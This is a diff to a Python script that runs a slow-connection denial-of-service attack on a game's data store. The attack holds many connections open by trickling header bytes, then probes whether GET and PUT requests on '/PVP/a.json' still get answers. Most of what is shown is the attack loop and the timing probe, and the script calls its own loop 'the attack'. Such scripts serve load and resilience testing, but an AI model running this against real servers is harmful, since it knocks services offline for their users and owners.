@@ -83,22 +83,22 @@ async def trickler(where, first, step, every, until):
             writer.close()
 
 
-async def timed(where, data, limit=30.0):
+def timed(where, data, limit=30.0):
     """Seconds until an answer's status line, trying again on a new
     connection each time the store closes one unanswered (for `limit`
     seconds at most): (seconds or None, the status line, connections
-    closed unanswered)."""
+    closed unanswered). A thread of its own, as the game's client is, so
+    that the attack's loop does not slow it."""
     start = time.monotonic()
     cut = 0
     while time.monotonic() - start < limit:
-        left = limit - (time.monotonic() - start)
         try:
-            reader, writer = await asyncio.wait_for(open_connection(where), left)
-            writer.write(data)
-            await writer.drain()
-            line = await asyncio.wait_for(reader.readline(), max(0.1, limit - (time.monotonic() - start)))
-            writer.close()
-        except asyncio.TimeoutError:
+            s = connect_blocking(where)
+            s.settimeout(max(0.1, limit - (time.monotonic() - start)))
+            s.sendall(data)
+            line = s.makefile("rb").readline()
+            s.close()
+        except socket.timeout:
             break
         except OSError:
             line = b""
@@ -121,8 +121,8 @@ async def slow(where, token):
         tasks.append(asyncio.create_task(trickler(where, head, b" ", 1.0, until)))
     await asyncio.sleep(3)
     for n in range(5):
-        got = await timed(where, request("GET", "/PVP/a.json", token))
-        put = await timed(where, request("PUT", "/PVP/a.json", token, b'{"mHP":1}'))
+        got = await asyncio.to_thread(timed, where, request("GET", "/PVP/a.json", token))
+        put = await asyncio.to_thread(timed, where, request("PUT", "/PVP/a.json", token, b'{"mHP":1}'))
         print(f"probe {n + 1}: GET {fmt(got)}; PUT {fmt(put)}", flush=True)
         await asyncio.sleep(2)
     for t in tasks:
